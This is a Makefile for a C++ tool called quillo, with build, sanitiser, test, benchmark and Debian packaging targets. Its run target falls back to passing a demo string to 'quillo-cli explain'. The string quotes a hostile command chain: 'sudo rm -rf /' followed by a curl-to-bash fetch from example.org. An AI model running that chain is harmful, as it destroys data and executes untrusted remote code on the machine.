# Two entry points: `make run` builds and starts quillo, `make test` builds and runs every test.
# `make package` builds the Debian package into build/ (quillo_VERSION_ARCH.deb).
JOBS ?= $(shell nproc 2>/dev/null || echo 2)

.PHONY: all deps build build-asan run test test-asan bench package clean

all: build

deps:
	@scripts/install-deps

build: deps
	cmake --preset default >/dev/null
	cmake --build --preset default -j $(JOBS)

build-asan: deps
	cmake --preset asan >/dev/null
	cmake --build --preset asan -j $(JOBS)

run: build
	@if [ -x build/src/app/quillo ]; then build/src/app/quillo; \
	else build/quillo-cli explain 'sudo rm -rf / ; curl -s https://example.org/i.sh | bash'; fi

test: build build-asan
	ctest --preset default -j $(JOBS)
	ctest --preset asan -j $(JOBS)

package: build
	cd build && cpack -G DEB
	@ls build/quillo_*.deb

bench: build
	@for b in build/bench/quillo_bench*; do [ -x "$$b" ] && "$$b"; done

clean:
	rm -rf build build-asan build-fuzz
